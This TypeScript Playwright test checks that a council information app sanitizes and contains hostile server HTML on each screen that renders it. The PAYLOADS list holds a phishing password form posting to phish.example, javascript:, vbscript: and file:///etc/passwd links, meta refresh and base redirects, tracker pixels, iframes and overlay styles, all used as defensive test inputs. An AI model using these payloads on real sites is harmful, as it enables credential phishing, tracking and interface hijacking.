// Hostile HTML from the council's servers, shown on every screen area that renders server HTML: it
// stays inside its box, never takes the app's window elsewhere and loads nothing from outside the
// app's content security policy.
import { after, before, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import type { Locator, Page, Request } from 'playwright-core';
import { waitForApp, type AppSession } from './harness';
import { citizen, shownPage, startWith } from './frame-helpers';
import { incidentsArea } from '../stand-in/routes/incidents';

const fixture = (name: string) => JSON.parse(readFileSync(new URL(`../stand-in/fixtures/${name}.json`, import.meta.url), 'utf8'));
const council = fixture('council').council;

// Each payload in a wrapper whose data attribute (kept by the sanitizer) names it in a failure.
const PAYLOADS: [string, string][] = [
  [
    'a sign-in form with a password in a popover',
    '<button popovertarget="p">Su sesión ha caducado</button><div popover id="p" style="position:fixed;inset:0;z-index:99999;background:white">' +
      '<form action="https://phish.example/login" method="post"><input name="email" value="a@b.es"><input type="password" name="password" value="x">' +
      '<button type="submit">Entrar</button></form></div>',
  ],
  ['a one-field form that submits on Enter', '<form action="https://phish.example/q"><input name="q" value="buscar"></form>'],
  ['a command button and a dialog', '<button command="show-modal" commandfor="d">Abrir</button><dialog id="d" open>Diálogo</dialog>'],
  ['the app\'s own classes', '<div class="ion-page" style="width:100%;height:100%;background:red">Capa</div><div class="ion-padding visually-hidden">v</div>'],
  ['a huge shadow and outline', '<p style="box-shadow:0 0 0 5000px red;outline:5000px solid blue">Sombra</p>'],
  ['a negative margin', '<p style="margin:-3000px 0 0 -3000px;width:9000px;height:9000px;background:red">Margen</p>'],
  ['an SVG transform', '<svg width="100" height="100" style="transform:scale(60)"><rect width="100" height="100" fill="red"></rect></svg>'],
  [
    'links of every scheme',
    '<a href="javascript:top.location=\'https://phish.example/j\'">j</a> <a href="data:text/html,<p>d</p>">d</a> ' +
      '<a href="https://phish.example/h" target="_top">h</a> <a href="//phish.example/p">p</a> <a href="vbscript:msgbox(1)">v</a> ' +
      '<a href="file:///etc/passwd">f</a> <a href="intent://x#Intent;end">i</a> <a href="http://phish.example/plain">w</a> ' +
      '<a href="mailto:info@tolvena.es">m</a> <a href="tel:600000000">t</a>',
  ],
  [
    'pictures from any host',
    '<img src="https://tracker.example/p.gif" alt="t"><img srcset="https://tracker.example/s.gif 1x" alt="s">' +
      '<p style="background-image:url(https://tracker.example/b.gif)">fondo</p>',
  ],
  ['a refresh and a base address', '<meta http-equiv="refresh" content="0;url=https://phish.example/r"><base href="https://phish.example/">'],
  ['embedded pages', '<iframe src="https://phish.example/f"></iframe><object data="https://phish.example/o"></object>'],
];
const HOSTILE = PAYLOADS.map(([name, html]) => `<div data-payload="${name}">${html}</div>`).join('');

interface Surface {
  name: string;
  /** Puts the payload where the screen reads its server HTML (the council's record holds it from the start). */
  plant?(app: AppSession): void;
  /** The address the screen is opened at, through the app's router. */
  path?: string;
  /** Opens a screen that has no address of its own. */
  openBy?(page: Page): Promise<void>;
  /** Where a screen without an address shows. */
  root?(page: Page): Locator;
  /** Closes it again. */
  closeBy?(page: Page): Promise<void>;
  /** Navigation state the screen is opened with, as the screen before it hands it over. */
  state?(app: AppSession): Record<string, unknown>;
  /** The shown page. */
  page: string;
  /** How many server-HTML boxes the screen shows the payload in. */
  boxes: number;
}

// The stand-in's areas, seeded as the stand-in seeds them when no call has made them yet.
const info = (app: AppSession) => app.standIn.state.area<any>('info', () => fixture('info'));
const notices = (app: AppSession) => app.standIn.state.area<any>('notices', () => ({ ...fixture('notices'), subscriptions: new Map() }));

const SURFACES: Surface[] = [
  {
    name: 'the notices list (title and subtitle)',
    plant: (app) => notices(app).notices.forEach((n: any) => Object.assign(n, { Titulo: HOSTILE, Subtitulo: HOSTILE })),
    path: '/notifications',
    page: 'page-notification',
    boxes: 2,
  },
  {
    name: 'the notice detail (title, subtitle and description)',
    plant: (app) =>
      Object.assign(notices(app).notices.find((n: any) => n.DifusionMensajeID === 121), { Titulo: HOSTILE, Subtitulo: HOSTILE, Descripcion: HOSTILE }),
    path: '/notifications/notification/121',
    page: 'page-notification-detail',
    boxes: 3,
  },
  {
    name: 'the services list (title and subtitle)',
    plant: (app) => Object.assign(info(app).services.find((s: any) => s.servicioID === 24).items[0], { infoTitle: HOSTILE, infoSubtitle: HOSTILE }),
    path: '/services/24',
    page: 'page-services-list',
    boxes: 2,
  },
  {
    name: 'the service detail (title, description and more)',
    plant: (app) =>
      Object.assign(info(app).services.find((s: any) => s.servicioID === 24).items[0], {
        infoTitle: HOSTILE,
        infoDescription: HOSTILE,
        extraInfoDescription: HOSTILE,
      }),
    path: '/services/service/0',
    state: (app) => ({ service: info(app).services.find((s: any) => s.servicioID === 24).items[0], serviceDetailID: 24 }),
    page: 'page-service-detail',
    boxes: 3,
  },
  {
    name: 'a place (description)',
    plant: (app) => Object.assign(info(app).places.find((p: any) => p.idItem === 1103), { description: HOSTILE }),
    path: '/pois/poi/1103',
    page: 'page-place-detail',
    boxes: 1,
  },
  {
    name: 'an HTML content page',
    plant: (app) => Object.assign(info(app).places.find((p: any) => p.idItem === 1101), { description: HOSTILE }),
    path: '/home/home-detail-html/10',
    page: 'page-home-detail-html',
    boxes: 1,
  },
  {
    name: 'the legal notice',
    openBy: async (page) => {
      await page.evaluate(() => (document.querySelector('ion-menu') as any).open());
      await page.locator('ion-menu ion-item', { hasText: 'Aviso legal' }).click();
    },
    root: (page) => page.locator('ion-modal page-legal-terms'),
    closeBy: (page) => page.evaluate(() => (document.querySelector('ion-modal') as any)?.dismiss().then(() => undefined)),
    page: 'page-legal-terms',
    boxes: 1,
  },
  {
    name: "a picture's caption in the viewer",
    openBy: async (page) => {
      await page.evaluate(
        (caption) =>
          (window.urbexaApp!.get('kitBench') as any).openImageViewer({
            images: [{ image_data: '/assets/img/no-data.png', Descripcion: caption }],
            options: { image: 'image_data', description: 'Descripcion', textViewer: 'modal' },
          }),
        HOSTILE,
      );
      await page.locator('page-image-viewer').getByRole('button', { name: 'Leer más' }).click();
    },
    root: (page) => page.locator('ion-modal.viewer-detail-sheet'),
    closeBy: (page) =>
      page.evaluate(async () => {
        for (const modal of [...document.querySelectorAll('ion-modal')].reverse()) await (modal as any).dismiss();
      }),
    page: 'page-image-viewer',
    boxes: 1,
  },
  {
    name: 'the step challenge terms',
    path: '/stepper/activate',
    page: 'page-steps-config',
    boxes: 1,
  },
  {
    name: "a rejected incident's reason",
    plant: (app) => Object.assign(incidentsArea(app.standIn.state).incidents.find((i) => i.AvisoID === 5011)!, { Motivo: HOSTILE }),
    // Home keeps the citizen's incidents as they were at start, and the detail shows a kept row as it was:
    // without the kept rows the detail reads the reason from the server.
    openBy: async (page) => {
      await page.evaluate(() => {
        (window.urbexaApp!.get('sms') as any).deleteValue('tempIncs');
        (window.urbexaApp!.get('router') as any).navigateByUrl('/incidents/incident/5011');
      });
    },
    page: 'page-incident-detail',
    boxes: 1,
  },
];

/** The hosts the app's policy lets it load from, read from the page's own policy. */
function policyOrigins(policy: string, own: string): (url: URL) => boolean {
  const sources = policy
    .split(';')
    .flatMap((directive) => directive.trim().split(/\s+/).slice(1))
    .filter((source) => /^(https?|wss?):\/\//.test(source));
  return (url) =>
    url.origin === own ||
    url.protocol === 'data:' ||
    url.protocol === 'blob:' ||
    sources.some((source) => {
      const allowed = new URL(source.replace('*.', 'wildcard.'));
      if (allowed.protocol !== url.protocol) return false;
      return source.includes('*.') ? url.hostname.endsWith(allowed.hostname.replace('wildcard', '')) : allowed.host === url.host;
    });
}

/** Once the page transitions a tap may have started have ended. */
const settled = (page: Page) => page.waitForFunction(() => document.getAnimations().every((a) => a.playState !== 'running'));

describe('hostile server HTML', () => {
  let app: AppSession;
  before(async () => {
    const legal = { AvisoLegal: HOSTILE, AvisoLegalPasos: HOSTILE };
    app = await startWith({ user: citizen, entity: { ...council, ...legal } }, { path: '/home' });
    // The council's record is fetched again at every start: the server has the texts too.
    Object.assign(app.standIn.state.council, legal);
    await app.page.setViewportSize({ width: 390, height: 844 });
    await app.page.reload();
    await waitForApp(app.page);
  });
  after(async () => app?.close());

  for (const surface of SURFACES) {
    it(`stays in its box, keeps the app's window and loads only allowed hosts on ${surface.name}`, async () => {
      const { page, standIn } = app;
      surface.plant?.(app);
      const requests: Request[] = [];
      const navigations: string[] = [];
      const onRequest = (request: Request) => requests.push(request);
      const onNavigation = (frame: { url(): string }) => frame === page.mainFrame() && navigations.push(frame.url());
      page.on('request', onRequest);
      page.on('framenavigated', onNavigation);
      // Links opened through the link opener may open windows of their own: those are not the app's.
      const popups: Page[] = [];
      const onPopup = (popup: Page) => popups.push(popup);
      page.context().on('page', onPopup);
      try {
        const shown = surface.root?.(page) ?? shownPage(page, surface.page);
        const links = shown.locator('.server-html a');
        const open = async () => {
          if (surface.openBy) await surface.openBy(page);
          else {
            await page.evaluate(
              ({ url, state }) => (window.urbexaApp!.get('router') as any).navigateByUrl(url, { state }),
              { url: surface.path!, state: surface.state?.(app) },
            );
          }
          await shown.locator('.server-html:has([data-payload])').nth(surface.boxes - 1).waitFor({ state: 'attached' });
          await links.first().waitFor();
        };
        await open();
        // Gone if anything loads another document into the app's window, even of the app's own origin.
        await page.evaluate(() => ((window as any).sameDocument = true));

        // What survived the cleaning: nothing that takes input, opens a layer or borrows the app's styles.
        const survivors = await shown.locator('.server-html').evaluateAll((list) =>
          list.flatMap((box) =>
            [...box.querySelectorAll('form, input, button, select, textarea, dialog, iframe, object, embed, svg, meta, base, [popover], [popovertarget], [commandfor], [class], [id]')].map(
              (el) => `${el.closest('[data-payload]')?.getAttribute('data-payload')}: ${el.tagName}`,
            ),
          ),
        );
        assert.deepEqual(survivors, [], surface.name);

        // Every box clips and stacks what it paints, and no point of the screen outside a box answers to its HTML.
        const escapes = await page.evaluate(() => {
          const found: string[] = [];
          for (const box of document.querySelectorAll<HTMLElement>('.server-html')) {
            const style = getComputedStyle(box);
            // Hidden or scrolled, the box clips what overflows it.
            const clips = [style.overflowX, style.overflowY].every((o) => o === 'hidden' || o === 'auto' || o === 'scroll');
            if (!style.contain.includes('paint') || !clips || style.isolation !== 'isolate') {
              found.push(`box without clipping (${box.className} in ${box.parentElement?.tagName}): ${style.contain} ${style.overflow} ${style.isolation}`);
            }
          }
          for (let x = 2; x < innerWidth; x += 24) {
            for (let y = 2; y < innerHeight; y += 24) {
              const hit = document.elementFromPoint(x, y);
              const box = hit?.closest<HTMLElement>('.server-html');
              if (!hit || !box || hit === box) continue;
              const r = box.getBoundingClientRect();
              if (x < r.left || x > r.right || y < r.top || y > r.bottom) {
                found.push(`${hit.closest('[data-payload]')?.getAttribute('data-payload')} at ${x},${y}`);
              }
            }
          }
          return found;
        });
        assert.deepEqual(escapes, [], surface.name);

        // Every link tapped, then activated from the keyboard. A tap inside a list row also opens the
        // row, as any tap on it does: the screen is opened again for the next link.
        const total = await links.count();
        for (let i = 0; i < total; i++) {
          for (const activate of [() => links.nth(i).dispatchEvent('click'), () => links.nth(i).press('Enter')]) {
            if (!(await shown.isVisible()) || (await links.count()) < total) await open();
            await activate();
            await settled(page);
          }
        }
        // Enter in whatever field might have survived, and a tap on the layer openers.
        for (const field of await shown.locator('.server-html input').all()) await field.press('Enter');
        // Both reach the app first: the app's document is still there, with no layer open.
        assert.equal(await page.evaluate(() => (window as any).sameDocument), true, surface.name);
        assert.deepEqual(navigations.filter((url) => new URL(url).origin !== standIn.url), [], surface.name);
        assert.equal(await page.locator(':popover-open, dialog[open]').count(), 0, surface.name);

        // The browser announces a request the policy blocks before it blocks it: each one outside the
        // policy must have ended so, never reached the network.
        const policy = (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
        const allowed = policyOrigins(policy, standIn.url);
        const outside = requests.filter((request) => !allowed(new URL(request.url())));
        const reached: string[] = [];
        for (const request of outside) {
          const response = await request.response();
          if (response || !/^csp$|BLOCKED_BY_CSP/.test(request.failure()?.errorText ?? '')) reached.push(request.url());
        }
        assert.deepEqual(reached, [], surface.name);
      } catch (e) {
        await page.screenshot({ path: `/tmp/i40-${surface.page}.png` });
        throw e;
      } finally {
        await surface.closeBy?.(page);
        page.off('request', onRequest);
        page.off('framenavigated', onNavigation);
        page.context().off('page', onPopup);
        await Promise.all(popups.map((popup) => popup.close()));
      }
    });
  }
});
